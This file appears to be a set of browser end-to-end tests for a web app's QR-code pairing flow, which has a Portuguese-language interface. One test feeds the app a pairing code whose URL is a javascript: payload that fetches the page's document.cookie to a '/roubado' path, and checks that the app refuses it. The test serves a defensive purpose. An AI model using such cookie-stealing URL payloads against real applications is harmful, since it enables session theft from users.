import {
  button,
  chooseMode,
  expectSoon,
  expectToast,
  expectVisible,
  journey,
  launchBrowser,
  openPreview,
  pageErrors,
  saveScreenshot,
  settled,
  storedPref,
  tab,
  typeInto,
  VIEWPORT,
  waitForApp,
} from './harness';
import { CAMERA_REFUSED } from '../src/setup/qrScanTexts';
import { PLAIN_HTTP_NOTICE } from '../src/setup/addressTexts';

// Chromium's fake camera shows the PC's pairing QR code.
const j = journey({ browser: (stack) => ({ fakeCameraQr: stack.qrPayload }) });

/** Paths of everything the page has fetched so far. */
async function fetchedPaths(): Promise<string[]> {
  return j.page.evaluate(
    "performance.getEntriesByType('resource').map((entry) => new URL(entry.name).pathname)",
  );
}

test('a pairing QR code scanned through the camera opens the home shell', async () => {
  // The sheet stack and the decoder's WebAssembly load for the scan (the latter from the preview
  // itself), not with the first screen.
  const sheetChunk = (paths: string[]) => paths.some((path) => path.includes('/sheetLayer-'));
  expect(sheetChunk(await fetchedPaths())).toBe(false);
  expect(await fetchedPaths()).not.toContain('/zxing_reader.wasm');
  await chooseMode(j.page, 'Tunnel');
  // The scanned code wins over whatever the fields hold.
  await typeInto(j.page, 'Token', 'outro-token');
  await button(j.page, 'Escanear QR').click();
  await j.page.getByText('Escanear QR do PC', { exact: true }).waitFor();
  // The app asks first only where the browser has not already granted the camera.
  const allow = button(j.page, 'Permitir câmera');
  await allow.or(tab(j.page, 'Menu')).first().waitFor({ timeout: 30_000 });
  if (await allow.isVisible()) {
    await saveScreenshot(j.page, 'qr-permission');
    await allow.click();
  }
  await tab(j.page, 'Menu').waitFor({ timeout: 30_000 });
  // The stand-in PC is reached over plain http on this machine: accepted, and said so once.
  await expectToast(j.page, PLAIN_HTTP_NOTICE);
  expect(sheetChunk(await fetchedPaths())).toBe(true);
  expect(await fetchedPaths()).toContain('/zxing_reader.wasm');
  await saveScreenshot(j.page, 'home-after-qr');
  await expectSoon(() => storedPref(j.page, 'remote.url'), j.stack.tunnel.url);
  await expectSoon(() => storedPref(j.page, 'conn.mode'), 'tunnel');
});

test('a pairing code whose URL is a javascript: address is refused and saves nothing', async () => {
  const code = JSON.stringify({
    url: `javascript:fetch('${j.stack.tunnel.url}/roubado?'+document.cookie)`,
    token: j.stack.tunnel.token,
  });
  const other = await launchBrowser({ fakeCameraQr: code });
  try {
    const tab2 = await openPreview(other, j.stack);
    await chooseMode(tab2, 'Tunnel');
    await button(tab2, 'Escanear QR').click();
    const allow = button(tab2, 'Permitir câmera');
    await allow
      .or(tab2.getByText('QR inválido.', { exact: true }))
      .first()
      .waitFor({ timeout: 30_000 });
    if (await allow.isVisible()) await allow.click();
    await expectToast(tab2, 'QR inválido.');
    await settled(tab2);
    await saveScreenshot(tab2, 'qr-javascript-refused');
    expect(await tab2.getByText('Escanear QR do PC', { exact: true }).isVisible()).toBe(true);
    expect([await storedPref(tab2, 'remote.url'), await storedPref(tab2, 'conn.mode')]).toEqual([
      undefined,
      undefined,
    ]);
    const paths: string[] = await tab2.evaluate(
      "performance.getEntriesByType('resource').map((entry) => new URL(entry.name).pathname)",
    );
    expect(paths.filter((path) => path.startsWith('/remote') || path === '/roubado')).toEqual([]);
    expect(pageErrors(tab2)).toEqual([]);
  } finally {
    await other.close();
  }
});

test('a code that is not a pairing code gives "QR inválido." and the sheet stays open', async () => {
  const other = await launchBrowser({ fakeCameraQr: 'https://exemplo.com/nao-e-um-pareamento' });
  try {
    const tab2 = await openPreview(other, j.stack);
    await chooseMode(tab2, 'Tunnel');
    await button(tab2, 'Escanear QR').click();
    const allow = button(tab2, 'Permitir câmera');
    await allow
      .or(tab2.getByText('QR inválido.', { exact: true }))
      .first()
      .waitFor();
    if (await allow.isVisible()) await allow.click();
    await expectToast(tab2, 'QR inválido.');
    // Once the screen is still again the sheet is still there: the code did not close it.
    await settled(tab2);
    await saveScreenshot(tab2, 'qr-invalid');
    expect(await tab2.getByText('Escanear QR do PC', { exact: true }).isVisible()).toBe(true);
    await button(tab2, 'Cancelar').click();
    await tab2.getByText('Escanear QR do PC', { exact: true }).waitFor({ state: 'detached' });
    expect(pageErrors(tab2)).toEqual([]);
  } finally {
    await other.close();
  }
});

test('a refused camera permission explains itself instead of a black view', async () => {
  // No fake permission prompt: the browser refuses the camera.
  const refusing = await launchBrowser({ fakeCameraQr: j.stack.qrPayload, answerPrompts: false });
  try {
    const context = await refusing.newContext({ viewport: VIEWPORT });
    const tab2 = await context.newPage();
    await tab2.goto(j.stack.preview.url);
    await waitForApp(tab2);
    await chooseMode(tab2, 'Tunnel');
    await button(tab2, 'Escanear QR').click();
    await button(tab2, 'Permitir câmera').click();
    await tab2.getByText(CAMERA_REFUSED, { exact: true }).waitFor();
    await expectVisible(button(tab2, 'Abrir configurações'));
    await saveScreenshot(tab2, 'qr-permission-refused');
  } finally {
    await refusing.close();
  }
});
